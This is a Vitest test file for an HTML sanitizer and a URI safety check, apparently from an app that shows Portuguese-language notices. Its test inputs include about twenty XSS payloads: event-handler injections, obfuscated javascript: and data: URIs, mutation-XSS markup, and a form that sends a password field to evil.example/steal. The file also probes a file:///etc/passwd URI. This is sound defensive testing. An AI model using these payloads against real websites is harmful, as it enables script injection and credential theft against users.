// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { isSafeUri, sanitizeNoteHtml } from './note_html';

async function render(html: string): Promise<HTMLDivElement> {
  const div = document.createElement('div');
  div.append(await sanitizeNoteHtml(html));
  return div;
}

/** Everything in the tree that could run code or load another document. */
function dangers(root: Element): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'frame', 'form', 'object', 'embed', 'input', 'style'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (/^\s*(javascript|data|vbscript):/i.test(attr.value.replace(/\s+/g, ''))) {
        found.push(`${tag}[${name}=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('sanitizeNoteHtml', () => {
  it.each([
    '<script>window.__xss = 1</script><p>oi</p>',
    '<img src=x onerror="window.__xss = 1">',
    '<svg><animate onbegin="window.__xss=1" attributeName="x" dur="1s"></svg>',
    '<svg onload="window.__xss=1"></svg>',
    '<a href="javascript:window.__xss=1">clique</a>',
    '<a href="java&#x0A;script:window.__xss=1">clique</a>',
    '<a href=" JaVaScRiPt:window.__xss=1">clique</a>',
    '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">clique</a>',
    '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
    '<iframe src="https://example.com"></iframe>',
    '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>',
    '<form action="https://evil.example/steal"><input name="senha"><button>Enviar</button></form>',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__xss=1>',
    '<details open ontoggle="window.__xss=1">x</details>',
    '<body onload="window.__xss=1">corpo</body>',
    '<p style="x" onclick="window.__xss=1">toque</p>',
    '<base href="javascript:alert(1)//"><a href="/x">x</a>',
    '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  ])('leaves nothing that runs or loads from %s', async (payload) => {
    const div = await render(payload);
    expect(dangers(div)).toEqual([]);
  });

  it('keeps formatted text, lists, images and ordinary links', async () => {
    const div = await render(
      '<h2>Manutenção</h2><p>Dia <b>10</b> <i>à noite</i>.</p><ul><li>um</li><li>dois</li></ul>' +
        '<img src="https://cdn.example/aviso.png" alt="aviso"><a href="https://isp.example/x" target="_blank">ver</a>' +
        '<a href="tel:+5511999990000">ligar</a>',
    );
    expect(div.querySelector('h2')?.textContent).toBe('Manutenção');
    expect(div.querySelector('b')?.textContent).toBe('10');
    expect(div.querySelectorAll('li')).toHaveLength(2);
    expect(div.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/aviso.png');
    const links = [...div.querySelectorAll('a')];
    expect(links.map((a) => a.getAttribute('href'))).toEqual([
      'https://isp.example/x',
      'tel:+5511999990000',
    ]);
    // Opened by the app, never as a new window of the page.
    expect(links[0]!.hasAttribute('target')).toBe(false);
    expect(links[0]!.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps the text of a link whose address is dropped', async () => {
    const div = await render('<a href="javascript:alert(1)">promoção</a>');
    expect(div.textContent).toBe('promoção');
    expect(div.querySelector('a')?.hasAttribute('href')).toBe(false);
  });
});

describe('isSafeUri', () => {
  it.each([
    ['https://isp.example/a', true],
    ['http://isp.example/a', true],
    ['mailto:a@b.example', true],
    ['tel:+551130000000', true],
    ['/relative/path', true],
    ['#top', true],
    ['javascript:alert(1)', false],
    ['\tjava\nscript:alert(1)', false],
    ['JAVASCRIPT:alert(1)', false],
    ['data:text/html,x', false],
    ['vbscript:msgbox', false],
    ['file:///etc/passwd', false],
  ])('%s is %s', (uri, safe) => {
    expect(isSafeUri(uri)).toBe(safe);
  });
});
